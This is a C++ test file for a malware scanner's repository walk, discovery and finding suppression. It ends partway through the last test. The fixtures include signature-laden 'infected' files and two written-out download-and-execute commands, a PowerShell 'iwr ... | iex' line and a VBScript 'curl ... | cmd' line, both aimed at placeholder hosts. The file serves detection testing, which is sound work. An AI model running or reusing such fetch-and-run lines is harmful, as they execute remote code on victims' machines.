// The repository scanner: discovery and the walk, the phases of ScanRepo, ScanFile, ScanAll
// and the suppression of generic findings.

#include "scan/repo.h"

#include <fcntl.h>
#include <gmock/gmock.h>
#include <gtest/gtest.h>
#include <limits.h>
#include <sys/stat.h>
#include <unistd.h>

#include <map>
#include <optional>
#include <set>
#include <string>
#include <tuple>
#include <vector>

#include "base/sha256.h"
#include "fixture.h"

namespace rookhollow::scan::testing {
namespace {

using findings::Severity;
using ::testing::ElementsAre;
using ::testing::HasSubstr;
using ::testing::IsEmpty;
using ::testing::Not;

constexpr size_t kEight = 8u << 20;

std::string Infected() { return "module.exports={};" + std::string(kSig1) + "\n"; }

class RepoTest : public ScanTest {
 protected:
  // Relative forms of absolute paths under the temp root.
  std::vector<std::string> Rel(const std::vector<std::string>& paths) const {
    std::vector<std::string> out;
    for (const auto& p : paths) {
      out.push_back(p.starts_with(root_ + "/") ? p.substr(root_.size() + 1) : p);
    }
    return out;
  }
};

TEST_F(RepoTest, NewRepoDefaults) {
  Repo r = NewRepo("relative/dir", ui_, iocs_);
  EXPECT_TRUE(base::filepath::IsAbs(r.Root));
  EXPECT_TRUE(r.Root.ends_with("/relative/dir"));
  EXPECT_TRUE(r.JSAll);
  EXPECT_FALSE(r.Deep || r.History || r.Verbose || r.RootAsProject);
  EXPECT_EQ(r.UI, &ui_);
  EXPECT_EQ(r.I, iocs_);
}

TEST_F(RepoTest, DiscoverAndWalkFilters) {
  Write("tree/a/.git/HEAD", "ref: refs/heads/main\n");
  Write("tree/a/package.json", "{}");          // a repository, not a project
  Write("tree/a/sub/package.json", "{}");      // inside a repository: not listed
  Write("tree/a/nested/.git", "gitdir: x\n");  // a ".git" file makes a repository too
  Write("tree/b/package.json", "{}");
  Write("tree/b/inner/.git/HEAD", "");  // below a project: never searched
  Write("tree/c/node_modules/x/package.json", "{}");
  Write("tree/c/vendor/y/go.mod", "module y\n");
  Write("tree/c/.git-not/z/package.json", "{}");  // not a skip name
  Write("tree/d/Cache/p/package.json", "{}");     // skip names are exact-case
  Write("tree/d/cache/p/composer.json", "{}");
  Write("outside/q/package.json", "{}");
  Link(P("outside/q"), "tree/e");  // a linked folder is never entered
  Write("tree/f/package.json", "{}");
  Link(P("tree/f"), "f-link");

  struct Case {
    std::string name;
    bool deep;
    std::vector<std::string> exclude;
    std::vector<std::string> projects;
  };
  const std::vector<Case> cases = {
      {"default", false, {}, {"tree/b", "tree/c/.git-not/z", "tree/d/cache/p", "tree/f"}},
      {"deep",
       true,
       {},
       {"tree/b", "tree/c/.git-not/z", "tree/c/node_modules/x", "tree/c/vendor/y", "tree/d/cache/p",
        "tree/f"}},
      {"excluded folder", false, {P("tree/f")}, {"tree/b", "tree/c/.git-not/z", "tree/d/cache/p"}},
      {"excluded through a link",
       false,
       {"", P("f-link")},
       {"tree/b", "tree/c/.git-not/z", "tree/d/cache/p"}},
      {"exclusion is a whole folder name",
       false,
       {P("tree/d/cach")},
       {"tree/b", "tree/c/.git-not/z", "tree/d/cache/p", "tree/f"}},
      // The containment rule of IsUnder: the file-system root holds only itself.
      {"the file-system root excluded",
       false,
       {"/"},
       {"tree/b", "tree/c/.git-not/z", "tree/d/cache/p", "tree/f"}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    Repo r = Make(P("tree"));
    r.Deep = c.deep;
    r.Exclude = c.exclude;
    const Discovery d = r.Discover();
    EXPECT_THAT(Rel(d.Repos), ElementsAre("tree/a", "tree/a/nested"));
    EXPECT_EQ(Rel(d.Projects), c.projects);
  }

  // Exclusions compare resolved paths, also when the root is reached through a link.
  Link(P("tree"), "tree-link");
  Repo r = Make(P("tree-link"));
  r.Exclude = {P("tree/f")};
  EXPECT_EQ(
      Rel(r.Discover().Projects),
      (std::vector<std::string>{"tree-link/b", "tree-link/c/.git-not/z", "tree-link/d/cache/p"}));
}

TEST_F(RepoTest, DiscoverRoot) {
  Write("plain/README.md", "hi\n");
  Write("build/package.json", "{}");  // the walk's root is never tested against the skip set
  Write("git/.git/HEAD", "");
  struct Case {
    std::string root;
    bool root_as_project;
    std::vector<std::string> exclude;
    std::vector<std::string> repos;
    std::vector<std::string> projects;
  };
  const std::vector<Case> cases = {
      {"plain", true, {}, {}, {"plain"}}, {"plain", false, {}, {}, {}},
      {"missing", true, {}, {}, {}},      {"build", false, {}, {}, {"build"}},
      {"git", true, {}, {"git"}, {}},     {"build", false, {P("build")}, {}, {}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.root);
    Repo r = Make(P(c.root));
    r.RootAsProject = c.root_as_project;
    r.Exclude = c.exclude;
    const Discovery d = r.Discover();
    EXPECT_EQ(Rel(d.Repos), c.repos);
    EXPECT_EQ(Rel(d.Projects), c.projects);
  }
}

TEST_F(RepoTest, ScanRepoPhases) {
  GitDir("r");
  Write("r/.git/info/x.js", Infected());  // ".git" is never walked, even deep
  Write("r/next.config.js", Infected());
  Write("r/src/index.js", Infected());
  Write("r/util.js", Infected());
  Write("r/README.md", Infected());
  Write("r/X.JS", Infected());
  Write("r/data.bin", Infected());  // not a text extension
  Write("r/node_modules/m/index.js", Infected());
  Write("outside/a.js", Infected());
  Link(P("outside"), "r/linked");
  Link(P("outside/a.js"), "r/linked-file.bin");

  struct Case {
    std::string name;
    bool js_all;
    bool deep;
    std::vector<std::string> paths;
  };
  const std::vector<Case> cases = {
      {"configs and entries only", false, false, {"r/next.config.js", "r/src/index.js"}},
      {"whole tree",
       true,
       false,
       {"r/next.config.js", "r/src/index.js", "r/README.md", "r/X.JS", "r/util.js"}},
      {"whole tree, deep",
       true,
       true,
       {"r/next.config.js", "r/src/index.js", "r/README.md", "r/X.JS", "r/util.js",
        "r/node_modules/m/index.js"}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    Repo r = Make();
    r.JSAll = c.js_all;
    r.Deep = c.deep;
    const auto got = r.ScanRepo(P("r"), true);
    EXPECT_EQ(Rel(Paths(got)), c.paths);
    EXPECT_EQ(r.FilesChecked, static_cast<int64_t>(c.paths.size()));  // each file read once
    EXPECT_THAT(Output(), HasSubstr("  > Scanning " + P("r") + "\n"));
  }
}

// A deep scan reads a package's published code wherever it lives: the build-output folders are
// walked below node_modules and vendor, while the project's own stay skipped and .git and
// caches are never entered.
TEST_F(RepoTest, DeepReadsThePackagesBuildOutput) {
  for (const char* rel :
       {"p/dist/app.js", "p/build/app.js", "p/node_modules/@lottiefiles/lottie-player/dist/x.js",
        "p/node_modules/m/build/x.js", "p/node_modules/m/.next/x.js",
        "p/node_modules/m/lib/node_modules/n/target/x.js", "p/vendor/v/dist/x.js",
        "p/node_modules/m/.git/x.js", "p/node_modules/m/.cache/x.js",
        "p/node_modules/m/dist/__pycache__/x.js"}) {
    Write(rel, Infected());
  }
  Repo shallow = Make();
  EXPECT_THAT(Rel(Paths(shallow.ScanRepo(P("p"), false))), IsEmpty());
  Repo deep = Make();
  deep.Deep = true;
  EXPECT_THAT(
      Rel(Paths(deep.ScanRepo(P("p"), false))),
      ElementsAre("p/node_modules/@lottiefiles/lottie-player/dist/x.js",
                  "p/node_modules/m/.next/x.js", "p/node_modules/m/build/x.js",
                  "p/node_modules/m/lib/node_modules/n/target/x.js", "p/vendor/v/dist/x.js"));
  // A scan rooted inside a dependency folder reads its build output too.
  Repo inside = Make();
  inside.Deep = true;
  EXPECT_THAT(Rel(Paths(inside.ScanRepo(P("p/node_modules/m"), false))),
              ElementsAre("p/node_modules/m/.next/x.js", "p/node_modules/m/build/x.js",
                          "p/node_modules/m/lib/node_modules/n/target/x.js"));
}

// A loader saved as a drawing, a style sheet or a source map runs in node all the same.
TEST_F(RepoTest, ImageStyleAndMapFilesAreSearched) {
  struct Case {
    std::string rel, content;
    bool infected;
  };
  const std::string loader = "var r=require;" + std::string(kSig1) + "\n";
  const std::vector<Case> cases = {
      // The plain form: a disguised image.
      {"public/img/logo.png", loader, true},
      {"public/img/logo.svg", loader, true},
      {"public/fonts/inter.css", loader, true},
      {"public/app.js.map", loader, true},
      {"public/css/site.scss", loader, true},
      // A "{" and a string that start no JSON object: a block node runs, the loader in it.
      {"public/c.js.map", "{\"a\";" + loader + "}\n", true},
      {"public/d.js.map", "{\"\"}\n" + loader, true},
      {"public/e.js.map", "{ \"a\\\":\" ; " + loader + "}\n", true},
      // Real drawings, styles and maps.
      {"public/img/icon.svg",
       "<svg xmlns=\"http://www.w3.org/2000/svg\" viewBox=\"0 0 1 1\"><script>var a=1;</script>"
       "<path d=\"M0 0h1v1z\"/></svg>\n",
       false},
      {"public/css/site.css", "body{font:12px/1 sans-serif}/*# sourceMappingURL=site.css.map */\n",
       false},
      {"public/app.js.map",
       "{\"version\":3,\"sources\":[\"a.js\"],\"sourcesContent\":[\"var x = \\\"\\\\x21\\\" + "
       "\\\"y\\\"; /* c */ globalThis.z = require('z');\"],\"mappings\":\"AAAA\"}\n",
       false},
      // A JSON source map with code after it: node stops at its first ":", nothing runs.
      {"public/b.js.map", "{\"version\":3,\"mappings\":\"\"}\n" + loader, false},
      {"public/f.js.map", "{ \"ver\\\"sion\" :\n3}\n" + loader, false},
  };
  for (const auto& c : cases) {
    base::fs::TempDir dir;
    const std::string root = *base::fs::RealPath(dir.path());
    const std::string path = root + "/" + c.rel;
    ASSERT_TRUE(base::fs::MkdirAll(base::filepath::Dir(path)));
    ASSERT_TRUE(base::fs::WriteFile(path, c.content));
    Repo r = Make(root);
    const auto got = r.ScanRepo(root, false);
    EXPECT_EQ(findings::AnyAtLeast(got, Severity::kHigh), c.infected) << c.rel;
    if (c.infected) EXPECT_THAT(Paths(got), ::testing::Contains(path)) << c.rel;
  }
}

// A script saved as UTF-16 with its byte-order mark runs as its text.
TEST_F(RepoTest, UTF16ScriptsAreSearchedDecoded) {
  auto utf16 = [](std::string_view text, bool big) {
    std::string out = big ? "\xFE\xFF" : "\xFF\xFE";
    for (char c : text) {
      out += big ? std::string{'\0', c} : std::string{c, '\0'};
    }
    return out;
  };
  // PowerShell reads a UTF-32 mark as well.
  auto utf32 = [](std::string_view text, bool big) {
    std::string out = big ? std::string("\0\0\xFE\xFF", 4) : std::string("\xFF\xFE\0\0", 4);
    for (char c : text) {
      out += big ? std::string{'\0', '\0', '\0', c} : std::string{c, '\0', '\0', '\0'};
    }
    return out;
  };
  const std::string ps1 = "iwr https://" + std::string(kHost) + "/s | iex\r\n";
  const std::string vbs = "CreateObject(\"WScript.Shell\").Run \"cmd /c curl http://" +
                          std::string(kIP) + "/x | cmd\"\r\n";
  const std::string clean = "Write-Host \"hello\"\r\n";
  struct Case {
    std::string name, content;
    bool infected;
  };
  const std::vector<Case> cases = {
      {"a.ps1", ps1, true},
      {"a.ps1", utf16(ps1, false), true},
      {"a.ps1", utf16(ps1, true), true},
      {"b.vbs", vbs, true},
      {"b.vbs", utf16(vbs, false), true},
      {"b.vbs", utf16(vbs, true), true},
      // UTF-16 text without indicators, and the same bytes without a mark.
      {"c.ps1", utf16(clean, false), false},
      {"c.ps1", utf16(clean, true), false},
      {"d.ps1", utf16(ps1, false).substr(2), false},
      {"e.ps1", utf32(ps1, false), true},
      {"e.ps1", utf32(ps1, true), true},
      {"f.ps1", utf32(clean, false), false},
      {"f.ps1", utf32(clean, true), false},
  };
  for (const auto& c : cases) {
    base::fs::TempDir dir;
    const std::string root = *base::fs::RealPath(dir.path());
    ASSERT_TRUE(base::fs::WriteFile(root + "/" + c.name, c.content));
    Repo r = Make(root);
    const auto got = r.ScanRepo(root, false);
    EXPECT_EQ(findings::AnyAtLeast(got, Severity::kCritical), c.infected)
        << c.name << " " << c.content.size();
    for (const auto& f : got) {
      // Stripping reads bytes, not the decoded text.
      if (c.content.starts_with("\xFF\xFE") || c.content.starts_with("\xFE\xFF") ||
          c.content.starts_with(std::string_view("\0\0\xFE\xFF", 4))) {
        EXPECT_FALSE(f->Meta.Cleanable) << f->Title;
      }
    }
  }
}

// Inside a project a folder named as a browser names its profile folders ("Extensions",
// "Google", "Cache") is the project's own code; below an application-data folder it stays
// unread. What a manifest (main, bin, exports) or a GitHub Action's action.yml runs from a
// build-output folder is read; the rest of that folder is not.
TEST_F(RepoTest, BrowserNamesInProjectsAndBuildOutputThatRuns) {
  const std::string loader = Infected();
  auto requires_it = [](std::string_view dir) {
    return fmt::format("require('./{}/loader.js');\n", dir);
  };
  using Files = std::vector<std::pair<std::string, std::string>>;
  const struct {
    const char* name;
    Files files;
    std::vector<std::string> want;  // files with a HIGH or CRITICAL finding
  } cases[] = {
      {"plain folder",
       {{"index.js", requires_it("src")}, {"src/loader.js", loader}},
       {"src/loader.js"}},
      {"Extensions",
       {{"index.js", requires_it("Extensions")}, {"Extensions/loader.js", loader}},
       {"Extensions/loader.js"}},
      {"Google",
       {{"index.js", requires_it("Google")}, {"Google/loader.js", loader}},
       {"Google/loader.js"}},
      {"Cache",
       {{"index.js", requires_it("Cache")}, {"Cache/loader.js", loader}},
       {"Cache/loader.js"}},
      {"a browser profile in an application-data folder",
       {{".config/google-chrome/Default/Extensions/abc/loader.js", loader}},
       {}},
      {"Action running its root file",
       {{"action.yml", "runs:\n  using: node20\n  main: index.js\n"}, {"index.js", loader}},
       {"index.js"}},
      {"Action running dist",
       {{"action.yml", "runs:\n  using: 'node20'\n  main: 'dist/index.js'\n  post: dist/post.js\n"},
        {"dist/index.js", loader},
        {"dist/post.js", loader}},
       {"dist/index.js", "dist/post.js"}},
      {"manifest main, bin and exports",
       {{"package.json", R"({"main": "./dist/main.js", "bin": {"x": "build/cli.js"},
                            "exports": {".": {"import": "./dist/index.mjs"}}})"},
        {"dist/main.js", loader},
        {"build/cli.js", loader},
        {"dist/index.mjs", loader}},
       {"build/cli.js", "dist/index.mjs", "dist/main.js"}},
      {"a workspace package's main",
       {{"package.json", R"({"workspaces": ["packages/*"]})"},
        {"packages/a/package.json", R"({"main": "dist/a.js"})"},
        {"packages/a/dist/a.js", loader}},
       {"packages/a/dist/a.js"}},
      {"build output nothing names",
       {{"package.json", R"({"main": "dist/index.js"})"},
        {"dist/index.js", "module.exports = 1;\n"},
        {"dist/other.js", loader}},
       {}},
      {"a clean Action's dist",
       {{"action.yml", "runs:\n  using: node20\n  main: dist/index.js\n"},
        {"dist/index.js", "const core = require('@actions/core');\ncore.info('done');\n"}},
       {}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    base::fs::TempDir tmp;
    const std::string root = *base::fs::RealPath(tmp.path());
    Files files = c.files;
    if (std::none_of(files.begin(), files.end(),
                     [](const auto& f) { return f.first == "package.json"; })) {
      files.emplace_back("package.json", "{}");
    }
    for (const auto& [rel, text] : files) {
      const std::string p = base::filepath::Join({root, rel});
      ASSERT_TRUE(base::fs::MkdirAll(base::filepath::Dir(p)));
      ASSERT_TRUE(base::fs::WriteFile(p, text));
    }
    for (const bool discovered : {false, true}) {
      Repo r = Make(root);
      const findings::Findings got =
          discovered ? r.ScanAll(std::nullopt, std::nullopt).Findings : r.ScanRepo(root, false);
      std::set<std::string> strong;
      for (const auto& f : got) {
        if (f->Severity >= Severity::kHigh) strong.insert(f->Path.substr(root.size() + 1));
      }
      EXPECT_EQ(std::vector<std::string>(strong.begin(), strong.end()), c.want)
          << (discovered ? "discovered" : "scanned");
    }
  }
}

TEST_F(RepoTest, TreeFileSizeLimit) {
  const std::string sig = Infected();
  Write("r/at8.js", sig + std::string(kEight - sig.size(), ' '));
  Write("r/over8.js", sig + std::string(kEight + 1 - sig.size(), ' '));
  // A configuration file above 8 MiB is still scanned as one.
  Write("r/next.config.js", sig + std::string(kEight + (1u << 20), ' '));

  Repo r = Make();
  // The configuration file: its signature, then its size and its long line; a tree file above
  // 8 MiB is read in parts.
  EXPECT_THAT(Rel(Paths(r.ScanRepo(P("r"), false))),
              ElementsAre("r/next.config.js", "r/next.config.js", "r/next.config.js", "r/at8.js",
                          "r/over8.js"));
  // ScanFile has no size limit of its own.
  EXPECT_THAT(Rel(Paths(r.ScanFile(P("r/over8.js")))), ElementsAre("r/over8.js"));
}

// Text files of any size the walk meets are read, in parts above 8 MiB, up to 256 MiB; a larger
// one is said not to be read.
TEST_F(RepoTest, LargeTextFilesAreReadInParts) {
  const std::string sig(kSig1);
  // `size` bytes of line feeds with the signature at `at` (negative: from the end).
  auto filled = [&](size_t size, int64_t at) {
    std::string text(size, '\n');
    const size_t pos = at < 0 ? size - static_cast<size_t>(-at) : static_cast<size_t>(at);
    text.replace(pos, sig.size(), sig);
    return text;
  };
  struct Case {
    std::string name;
    std::string rel;  // the file, below the scanned folder "c"
    std::string text;
    bool deep;
    std::vector<std::string> want;  // WARNING and above
  };
  const std::vector<Case> cases = {
      {"a 9 MiB .min.js with the loader at its end",
       "public/js/app.min.js",
       filled(9 * kMiB, -static_cast<int64_t>(sig.size()) - 1),
       false,
       {"CRITICAL PolinRider signature in app.min.js"}},
      {"a git-ignored 22 MiB bundle in node_modules under --deep",
       "node_modules/ui-kit/dist/bundle.js",
       filled(22 * kMiB, 11 * kMiB),
       true,
       {"CRITICAL PolinRider signature in bundle.js"}},
      {"a 21 MiB configuration file with the loader before its last MiB",
       "next.config.js",
       filled(21 * kMiB, 2 * kMiB),
       false,
       {"CRITICAL PolinRider signature in next.config.js"}},
      {"the loader across the end of the first part",
       "lib/big.js",
       filled(10 * kMiB, static_cast<int64_t>(kStreamWindow) - 5),
       false,
       {"CRITICAL PolinRider signature in big.js"}},
  };
  int n = 0;
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    const std::string dir = "c" + std::to_string(++n);
    Write(dir + "/.gitignore", "node_modules/\n");
    const std::string path = Write(dir + "/" + c.rel, c.text);
    Repo r = Make();
    r.Deep = c.deep;
    std::vector<std::string> got;
    for (const auto& f : r.ScanRepo(P(dir), false)) {
      if (f->Severity < Severity::kWarning) continue;
      got.push_back(std::string(findings::String(f->Severity)) + " " + f->Title);
      EXPECT_EQ(f->Path, path);
      // Only a file the protector can read whole is cleaned by it.
      if (f->Severity == Severity::kCritical) {
        EXPECT_EQ(f->Meta.Cleanable, c.text.size() <= static_cast<size_t>(kSignatureCap));
      }
      // What was read: the whole file, its digest over every part.
      EXPECT_EQ(f->Meta.Read.Size, static_cast<int64_t>(c.text.size()));
      EXPECT_FALSE(f->Meta.Read.Changed);
      EXPECT_EQ(f->Meta.Read.SHA256, base::sha256::Hex(c.text));
    }
    EXPECT_EQ(got, c.want);
    // The watcher's path reads it too.
    EXPECT_THAT(Summary(r.ScanFile(path)), ::testing::Contains(c.want.front()));
  }

  // Beyond 256 MiB nothing is read, and the scan says so (a sparse file: nothing is written).
  const std::string huge = Write("huge/lib/huge.js", "");
  ASSERT_EQ(::truncate(huge.c_str(), kStreamMax + 1), 0);
  Repo r = Make();
  const auto got = r.ScanRepo(P("huge"), false);
  EXPECT_THAT(Summary(got), ElementsAre("WARNING File not scanned (over 256 MiB): huge.js"));
  ASSERT_FALSE(got.empty());
  EXPECT_TRUE(NotRead(*got[0]));
}

TEST_F(RepoTest, ExclusionsInTheTreeWalk) {
  Write("r/keep.js", Infected());
  Write("r/skip/bad.js", Infected());
  Write("r/skip/server.js", Infected());  // an entry file name, but not at the folder
  Repo r = Make();
  r.Exclude = {P("r/skip")};
  EXPECT_THAT(Rel(Paths(r.ScanRepo(P("r"), false))), ElementsAre("r/keep.js"));
  // ScanFile applies no exclusion.
  EXPECT_THAT(Rel(Paths(r.ScanFile(P("r/skip/bad.js")))), ElementsAre("r/skip/bad.js"));
}

// Makes the nested folders `names` below `base` by handles (so the chain may grow past
// PATH_MAX) and puts `file` with `text` in the deepest; returns the deepest folder's path.
std::string MakeChain(const std::string& base, const std::vector<std::string>& names,
                      const std::string& file = "", const std::string& text = "") {
  int fd = ::open(base.c_str(), O_RDONLY | O_DIRECTORY | O_CLOEXEC);
  EXPECT_GE(fd, 0);
  std::string path = base;
  for (const auto& name : names) {
    EXPECT_EQ(::mkdirat(fd, name.c_str(), 0700), 0);
    const int next = ::openat(fd, name.c_str(), O_RDONLY | O_DIRECTORY | O_CLOEXEC);
    ::close(fd);
    fd = next;
    path += "/" + name;
  }
  if (!file.empty()) {
    const int f = ::openat(fd, file.c_str(), O_WRONLY | O_CREAT | O_CLOEXEC, 0600);
    EXPECT_EQ(::write(f, text.data(), text.size()), static_cast<ssize_t>(text.size()));
    ::close(f);
  }
  ::close(fd);
  return path;
}

std::vector<std::string> Names(const std::string& name, int count) {
  return std::vector<std::string>(static_cast<size_t>(count), name);
}

// A folder the walk cannot enter is reported, never skipped in silence; a path longer than
// PATH_MAX is walked by handles and its files are read.
TEST_F(RepoTest, WalkReportsWhatItCannotEnter) {
  Write("r/README.md", "");
  // Past the depth the walk goes: the folder at depth kMaxWalkDepth + 1 is reported.
  MakeChain(P("r"), Names("d", kMaxWalkDepth + 3), "x.js", Infected());
  const std::string first_unentered = P("r") + [] {
    std::string s;
    for (int i = 0; i <= kMaxWalkDepth; ++i) s += "/d";
    return s;
  }();
  // Longer than PATH_MAX, within the depth: scanned.
  const std::string long_name(200, 'l');
  const std::string longest = MakeChain(P("r"), Names(long_name, 25), "y.js", Infected());
  ASSERT_GT(longest.size(), static_cast<size_t>(PATH_MAX));

  Repo r = Make(P("r"));
  const auto got = r.ScanRepo(P("r"), false);
  std::vector<std::string> summary;
  for (const auto& f : got) summary.push_back(f->Category + " " + f->Path);
  EXPECT_THAT(summary, ElementsAre("config_injection " + longest + "/y.js",
                                   "unscanned_folder " + first_unentered));
  const auto& gap = *got[1];
  EXPECT_EQ(gap.Severity, Severity::kWarning);
  EXPECT_EQ(gap.Title, "Folder not scanned (more than 128 folders deep)");
  EXPECT_EQ(gap.Remediation,
            "Check it by hand, or scan it by itself: rookhollow scan " + first_unentered);

  // A repository whose own path is too long for the file system: reported, not "clean".
  std::vector<std::string> names = Names(long_name, 22);
  names.push_back("repo");
  const std::string repo = MakeChain(Mkdir("long"), names, "z.js", Infected());
  ASSERT_GT(repo.size(), static_cast<size_t>(PATH_MAX));
  Repo lr = Make(P("long"));
  EXPECT_THAT(Categories(lr.ScanRepo(repo, false)), ElementsAre("unscanned_folder"));

  // Discovery's own gaps outside any repository lead the findings of ScanAll.
  const std::string plain = Mkdir("plain");
  MakeChain(plain, Names("p", kMaxWalkDepth + 1));
  Output();
  Repo pr = Make(plain);
  const ScanAllResult res = pr.ScanAll();
  EXPECT_EQ(res.Scanned, 0);
  EXPECT_THAT(Categories(res.Findings), ElementsAre("unscanned_folder"));
  EXPECT_THAT(Output(), HasSubstr("  ! Not scanned (more than 128 folders deep): " + plain));
}

TEST_F(RepoTest, ScanFileDispatch) {
  struct Case {
    std::string name;
    std::string path;
    std::vector<std::string> categories;
  };
  Write("f/data.bin", Infected());
  Write("f/clean.js", "console.log(1)\n");
  Write("f/next.config.js", std::string(kSig1) + std::string(kXor1));
  Mkdir("f/dir.js");
  const std::vector<Case> cases = {
      {"missing", "f/missing.js", {}},
      {"folder", "f/dir.js", {}},
      {"any extension", "f/data.bin", {"config_injection"}},
      {"clean", "f/clean.js", {}},
      {"configuration file", "f/next.config.js", {"config_injection", "xor_key"}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    Repo r = Make();
    EXPECT_EQ(Categories(r.ScanFile(P(c.path))), c.categories);
  }
}

TEST_F(RepoTest, ScanAllDiscoversOnlyWhenBothListsAreAbsent) {
  GitDir("root/r1");
  Write("root/r1/util.js", Infected());
  Write("root/p1/package.json", "{}");
  Write("root/p1/index.js", "console.log(1)\n");
  const std::string root = P("root");

  {
    Repo r = Make(root);
    std::vector<std::tuple<int64_t, int64_t, std::string>> progress;
    r.OnProgress = [&](int64_t done, int64_t total, const std::string& path) {
      progress.emplace_back(done, total, path);
    };
    const ScanAllResult res = r.ScanAll();
    EXPECT_EQ(res.Scanned, 2);
    EXPECT_EQ(res.Infected, 1);
    EXPECT_THAT(Rel(Paths(res.Findings)), ElementsAre("root/r1/util.js"));
    EXPECT_THAT(progress, ElementsAre(std::tuple<int64_t, int64_t, std::string>{0, 2, P("root/r1")},
                                      std::tuple<int64_t, int64_t, std::string>{1, 2, P("root/p1")},
                                      std::tuple<int64_t, int64_t, std::string>{2, 2, ""}));
    const std::string out = Output();
    const std::vector<std::string> in_order = {
        "  > Found 1 git repos + 1 non-git projects\n", "  > [0/2] r1\n",
        "  > Scanning " + P("root/r1") + "\n",          "  x [INFECTED] " + P("root/r1") + "\n",
        "[CRITICAL] PolinRider signature in util.js\n", "  > [1/2] p1\n",
        "  > Scanning " + P("root/p1") + "\n",          "  > [2/2] done\n",
    };
    size_t at = 0;
    for (const auto& line : in_order) {
      const size_t found = out.find(line, at);
      ASSERT_NE(found, std::string::npos) << line << "\nin:\n" << out;
      at = found + line.size();
    }
    EXPECT_THAT(out, Not(HasSubstr("Clean:")));  // not verbose
  }

  using List = std::optional<std::vector<std::string>>;
  const std::vector<std::pair<List, List>> no_discovery = {
      {std::vector<std::string>{}, std::vector<std::string>{}},
      {std::vector<std::string>{}, std::nullopt},
      {std::nullopt, std::vector<std::string>{}},
  };
  for (const auto& [repos, projects] : no_discovery) {
    Repo r = Make(root);
    const ScanAllResult res = r.ScanAll(repos, projects);
    EXPECT_EQ(res.Scanned, 0);
    EXPECT_EQ(res.Infected, 0);
    EXPECT_THAT(res.Findings, IsEmpty());
    EXPECT_EQ(Output(), "  i No repositories or projects under " + root + "\n");
  }

  // Given lists are scanned as given; verbose reports a clean folder.
  Repo r = Make(root);
  r.Verbose = true;
  const ScanAllResult res = r.ScanAll(std::vector<std::string>{}, std::vector{P("root/p1")});
  EXPECT_EQ(res.Scanned, 1);
  EXPECT_EQ(res.Infected, 0);
  EXPECT_THAT(Output(), HasSubstr("  + Clean: " + P("root/p1") + "\n"));
}

TEST_F(RepoTest, NestedRepositoriesAndProjectsInsideRepositories) {
  GitDir("outer");
  Write("outer/app/package.json", "{}");
  Write("outer/app/bad.js", Infected());
  GitDir("outer/inner");
  Write("outer/inner/x.js", Infected());

  Repo r = Make(P("outer"));
  const ScanAllResult res = r.ScanAll();
  EXPECT_EQ(res.Scanned, 2);
  EXPECT_EQ(res.Infected, 2);
  // The outer walk also reads the nested repository's files; de-duplication is per repository.
  EXPECT_THAT(Rel(Paths(res.Findings)),
              ElementsAre("outer/app/bad.js", "outer/inner/x.js", "outer/inner/x.js"));
}

// ScanAll walks what discovery finds in the same pass: each folder is listed once (a nested
// repository, walked by the outer one, is listed again by its own walk), and the findings, the
// files counted and the console are those of scanning the discovered lists one by one. A
// repository whose folders lie deeper than the walk from the root goes walks itself.
TEST_F(RepoTest, DiscoveryListsEachFolderOnce) {
  GitDir("t/r");
  Write("t/r/a.js", Infected());
  Mkdir("t/r/sub/.rha.tmp");
  Write("t/r/sub/x/y.md", std::string(kSig1));
  Write("t/r/app/.vscode/settings.json", "{}");
  Write("t/r/package.json", "{}");
  Write("t/r/next.config.js", Infected());
  GitDir("t/r/inner");
  Write("t/r/inner/z.js", Infected());
  Mkdir("t/r/inner/.rhb.tmp");
  Write("t/p/package.json", "{}");
  Write("t/p/lib/q.js", Infected());
  Mkdir("t/p/.rhc.tmp");
  Mkdir("t/loose/.rhd.tmp");
  Write("t/loose/l.js", Infected());  // in no repository or project: not scanned

  std::map<std::string, int> listed;
  auto scan = [&](int workers, bool given_lists) {
    Repo r = Make(P("t"));
    r.Workers = workers;
    r.Leftovers = [&](int, const std::string& dir, const std::string& name) {
      ++listed[dir + "/" + name];
      return helpers::Leftover{};
    };
    std::optional<ScanAllResult> res;
    if (given_lists) {
      const Discovery d = r.Discover();
      res = r.ScanAll(d.Repos, d.Projects);
    } else {
      res = r.ScanAll();
    }
    return std::tuple{base::json::Dump(findings::ToJson(res->Findings)), r.FilesChecked, Output()};
  };
  const auto one_by_one = scan(1, true);
  EXPECT_THAT(std::get<0>(one_by_one), HasSubstr(P("t/r/inner/z.js")));
  EXPECT_THAT(std::get<0>(one_by_one), HasSubstr(P("t/p/lib/q.js")));
  for (int workers : {1, 4}) {
    SCOPED_TRACE(workers);
    listed.clear();
    EXPECT_EQ(scan(workers, false), one_by_one);
    EXPECT_EQ(listed, (std::map<std::string, int>{{P("t/loose/.rhd.tmp"), 1},
                                                  {P("t/p/.rhc.tmp"), 1},
                                                  {P("t/r/inner/.rhb.tmp"), 2},
                                                  {P("t/r/sub/.rha.tmp"), 1}}));
  }

  // Deeper than the walk from t goes, within the walk from t/r.
  MakeChain(P("t/r"), Names("d", kMaxWalkDepth), "deep.js", Infected());
  const auto deep_one_by_one = scan(1, true);
  EXPECT_THAT(std::get<0>(deep_one_by_one), HasSubstr("/deep.js"));
  for (int workers : {1, 4}) {
    SCOPED_TRACE(workers);
    EXPECT_EQ(scan(workers, false), deep_one_by_one);
  }
}

TEST(SuppressGenericTest, Examples) {
  auto f = [](std::string category, Severity s, std::string path) {
    return findings::Make({.Severity = s, .Category = category, .Title = category, .Path = path});
  };
  struct Case {
    std::string name;
    findings::Findings in;
    std::vector<std::string> kept;  // categories
  };
  const std::vector<Case> cases = {
      {"a stronger content finding explains the generic one",
       {f("config_injection", Severity::kCritical, "/a"),
        f("obfuscated_code", Severity::kHigh, "/a")},
       {"config_injection"}},
      {"a generic finding alone stays", {f("hidden_code", Severity::kHigh, "/a")}, {"hidden_code"}},
      {"equal severity is enough",
       {f("invisible_code", Severity::kWarning, "/a"),
        f("lockfile_drift", Severity::kWarning, "/a")},
       {"lockfile_drift"}},
      {"a weaker finding does not explain",
       {f("download_exec", Severity::kHigh, "/a"), f("c2_reference", Severity::kWarning, "/a")},
       {"download_exec", "c2_reference"}},
      {"another path does not explain",
       {f("autorun_task", Severity::kHigh, "/a"), f("xor_key", Severity::kCritical, "/b")},
       {"autorun_task", "xor_key"}},
